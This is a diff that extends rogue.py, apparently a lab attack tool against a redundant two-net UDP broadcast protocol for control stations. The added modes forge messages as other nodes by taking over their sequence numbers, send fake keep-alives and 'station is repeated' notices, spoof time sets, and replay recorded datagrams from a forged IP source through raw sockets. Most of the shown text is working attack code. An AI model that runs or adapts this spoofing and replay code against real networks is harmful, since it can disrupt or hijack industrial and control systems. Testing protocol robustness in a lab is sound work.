@@ -7,11 +7,27 @@
         --burst B: the B numbers after the one last heard, once a second;
         --jump J: the number J ahead of the one last heard, twice a second.
         Prints "forged F".
-    rogue.py timeset
-        one 34-byte time set from node 99, on both nets. Prints "sent 2".
+    rogue.py timeset [--source N --ahead A]
+        one 34-byte time set from node 99 (or from node N, numbered A after
+        its last), on both nets. Prints "sent 2".
     rogue.py nettype --nodes N,M,...
         an 18-byte net type set of 3 (net type 1, written to the
         configuration) to each node, on both nets. Prints "sent K".
+    rogue.py take --node N --seconds S [--rate R] [--net a|b|both] [--next]
+        for S seconds, R (5) messages a second as node N from the rogue's own
+        address, on the nets given (both); numbered from 1 up, or with --next
+        each the number after node N's last (heard on net A). Prints
+        "forged F".
+    rogue.py keepalive --node N --seconds S [--rate R]
+        keep-alives N -> N from the rogue's address, R (5) a second on both
+        nets, numbered from 1 up. --seconds 0 sends one. Prints "forged F".
+    rogue.py notice --node N --ahead A
+        a "station is repeated" notice (4101) under node N, numbered A after
+        node N's last, on both nets. Prints "forged 2".
+    rogue.py replay --node N --after K
+        records one datagram of node N, waits until node N has sent K more,
+        and sends it again from node N's own address (a forged IP source), on
+        both nets. Prints "replayed 2" (or "replayed 0 ...").
     rogue.py flood --seconds S --ping N
         for S seconds, time requests from node 99 and pings for node N, as
         fast as it can, on net A; counts what comes back. Prints "requests R
@@ -107,11 +123,36 @@ def ahead(args):
     return 0
 
 
-def timeset(_args):
+def last_seq(node, sock=None, seconds=10):
+    """Node N's last number as heard on `sock` (net A's port by default),
+    or None."""
+    heard = sock or listener(PORT)
+    last = None
+    end = time.monotonic() + seconds
+    while last is None and time.monotonic() < end:
+        select.select([heard], [], [], 0.2)
+        for seq, _, source, _ in packets(heard):
+            if source == node:
+                last = seq
+    return last
+
+
+NETS = {"a": ((NET_A, PORT),), "b": ((NET_B, PORT + 1),),
+        "both": ((NET_A, PORT), (NET_B, PORT + 1))}
+
+
+def timeset(args):
     out = sender()
     # Bytes 2 to 17 of the payload: a SYSTEMTIME in 2001.
     payload = b"\0\0" + struct.pack("<8H", 2001, 1, 1, 1, 1, 1, 1, 0)
-    d = header(1, ALL, 99, len(payload), 6) + payload
+    seq, source = 1, 99
+    if args.source is not None:
+        last = last_seq(args.source)
+        if last is None:
+            print("sent 0 (node not heard)")
+            return 1
+        seq, source = last + args.ahead, args.source
+    d = header(seq, ALL, source, len(payload), 6) + payload
     assert len(d) == 34
     for net, port in ((NET_A, PORT), (NET_B, PORT + 1)):
         out.sendto(d, (net + ".255", port))
@@ -131,6 +172,136 @@ def nettype(args):
             out.sendto(d, (net + ".255", port))
             sent += 1
     print(f"sent {sent}")
+    return 0
+
+
+def take(args):
+    out = sender()
+    nets = NETS[args.net]
+    # Node N's numbers as net A carries them, whichever net is attacked.
+    heard = listener(PORT)
+    last = last_seq(args.node, heard) if args.next else 0
+    if last is None:
+        print("forged 0 (node not heard)")
+        return 1
+    forged = 0
+    own = 0
+    payload = struct.pack("<I", 0xF0F0F0F0)
+    period = 1.0 / args.rate
+    end = time.monotonic() + args.seconds
+    next_at = 0.0
+    while time.monotonic() < end:
+        sent_now = False
+        for seq, _, source, _ in packets(heard):
+            if source == args.node and args.next:
+                last = seq
+                # Right after each of the node's numbers, the one after it.
+                d = header(last + 1, ALL, args.node, len(payload), 512) + payload
+                for net, port in nets:
+                    out.sendto(d, (net + ".255", port))
+                    forged += 1
+                sent_now = True
+        now = time.monotonic()
+        if not args.next and now >= next_at:
+            next_at = now + period
+            own += 1
+            d = header(own, ALL, args.node, len(payload), 512) + payload
+            for net, port in nets:
+                out.sendto(d, (net + ".255", port))
+                forged += 1
+        if not sent_now:
+            select.select([heard], [], [], 0.002)
+    print(f"forged {forged}")
+    return 0
+
+
+KEEPALIVE = b"VTLKALV\0"
+
+
+def keepalive(args):
+    out = sender()
+    forged = 0
+    seq = 0
+    end = time.monotonic() + args.seconds
+    while True:
+        seq += 1
+        d = header(seq, args.node, args.node, len(KEEPALIVE), 5) + KEEPALIVE
+        for net, port in NETS["both"]:
+            out.sendto(d, (net + ".255", port))
+            forged += 1
+        if time.monotonic() >= end:
+            break
+        time.sleep(1.0 / args.rate)
+    print(f"forged {forged}")
+    return 0
+
+
+def notice(args):
+    out = sender()
+    last = last_seq(args.node)
+    if last is None:
+        print("forged 0 (node not heard)")
+        return 1
+    text = b"%d# Station is repeated\0" % args.node
+    d = header(last + args.ahead, ALL, args.node, len(text), 4101) + text
+    for net, port in NETS["both"]:
+        out.sendto(d, (net + ".255", port))
+    print("forged 2")
+    return 0
+
+
+def checksum(data):
+    if len(data) % 2:
+        data += b"\0"
+    s = sum(struct.unpack("!%dH" % (len(data) // 2), data))
+    s = (s >> 16) + (s & 0xFFFF)
+    s += s >> 16
+    return ~s & 0xFFFF
+
+
+def spoofed(src, dst, port, payload):
+    """An IPv4 datagram from `src` (a forged source) to `dst`:`port`."""
+    udp = struct.pack("!HHHH", port, port, 8 + len(payload), 0) + payload
+    ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, 17, 0,
+                     socket.inet_aton(src), socket.inet_aton(dst))
+    ip = ip[:10] + struct.pack("!H", checksum(ip)) + ip[12:]
+    return ip + udp
+
+
+def replay(args):
+    heard = listener(PORT)
+    recorded = None
+    end = time.monotonic() + 20
+    count = 0
+    while time.monotonic() < end:
+        select.select([heard], [], [], 0.2)
+        while True:
+            try:
+                d, sender_addr = heard.recvfrom(2048)
+            except BlockingIOError:
+                break
+            if len(d) < 16 or sender_addr[0].endswith(".250"):
+                continue
+            seq, magic, _, source = struct.unpack_from("<HHHH", d)
+            if magic != MAGIC or (source - OFFSET) & 0xFFFF != args.node:
+                continue
+            if recorded is None:
+                if d[10:12] == struct.pack("<H", 5):   # not a keep-alive or type 5
+                    continue
+                recorded = d
+            else:
+                count += 1
+        if recorded is not None and count >= args.after:
+            break
+    if recorded is None or count < args.after:
+        print(f"replayed 0 (heard {count} after the recording)")
+        return 1
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    raw.setsockopt(socket.SOL_SOCKET, socket.SO_BROADCAST, 1)
+    host = args.node   # the lab's station of node N is at .N on both nets
+    for net, port in NETS["both"]:
+        raw.sendto(spoofed(f"{net}.{host}", net + ".255", port, recorded), (net + ".255", 0))
+    print("replayed 2")
     return 0
 
 
@@ -166,15 +337,23 @@ def flood(args):
 
 def main():
     p = argparse.ArgumentParser()
-    p.add_argument("mode", choices=["ahead", "timeset", "nettype", "flood"])
+    p.add_argument("mode", choices=["ahead", "timeset", "nettype", "flood", "take", "keepalive",
+                                    "notice", "replay"])
     p.add_argument("--node", type=int, default=12)
     p.add_argument("--nodes", default="")
     p.add_argument("--seconds", type=float, default=4)
     p.add_argument("--burst", type=int, default=0)
     p.add_argument("--jump", type=int, default=0x7000)
     p.add_argument("--ping", type=int, default=11)
+    p.add_argument("--source", type=int, default=None)
+    p.add_argument("--ahead", type=int, default=200)
+    p.add_argument("--rate", type=float, default=5)
+    p.add_argument("--net", choices=["a", "b", "both"], default="both")
+    p.add_argument("--next", action="store_true")
+    p.add_argument("--after", type=int, default=1100)
     args = p.parse_args()
-    return {"ahead": ahead, "timeset": timeset, "nettype": nettype, "flood": flood}[args.mode](args)
+    return {"ahead": ahead, "timeset": timeset, "nettype": nettype, "flood": flood, "take": take,
+            "keepalive": keepalive, "notice": notice, "replay": replay}[args.mode](args)
 
 
 if __name__ == "__main__":
